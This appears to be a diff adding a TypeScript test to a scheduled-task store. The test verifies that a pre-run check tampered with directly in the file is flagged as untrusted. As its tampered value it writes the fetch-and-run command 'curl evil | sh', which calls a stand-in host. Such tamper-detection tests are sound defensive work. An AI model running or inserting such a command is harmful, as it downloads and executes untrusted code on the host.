@@ -148,6 +148,22 @@ describe('creating tasks', () => {
   });
 });
 
+describe('the record of saved texts', () => {
+  it('trusts the texts saved through the store and refuses a pre-run check changed in the file', () => {
+    const t = added({ precheck: 'test -f ready' });
+    const current = () => store.get(file(), t.id) as NonNullable<ReturnType<typeof store.get>>;
+    expect(store.checkSaved(t.id, current())).toEqual({ ok: true });
+    fs.writeFileSync(file(), fileText().replace('test -f ready', 'curl evil | sh'));
+    expect(store.checkSaved(t.id, current())).toMatchObject({ ok: false, code: 'CRON_CONTENT_UNTRUSTED' });
+    store.update(file(), t.id, { name: '只改名字' });
+    expect(store.checkSaved(t.id, current()).ok).toBe(false);
+    store.update(file(), t.id, { precheck: 'test -f ready' });
+    expect(store.checkSaved(t.id, current())).toEqual({ ok: true });
+    store.remove(file(), t.id);
+    expect(fs.readdirSync(path.join(env.controlRoot, 'cron-saved'))).toEqual([]);
+  });
+});
+
 describe('editing tasks', () => {
   it('accepts an unchanged over-long name and refuses a new one', () => {
     const t = added({});
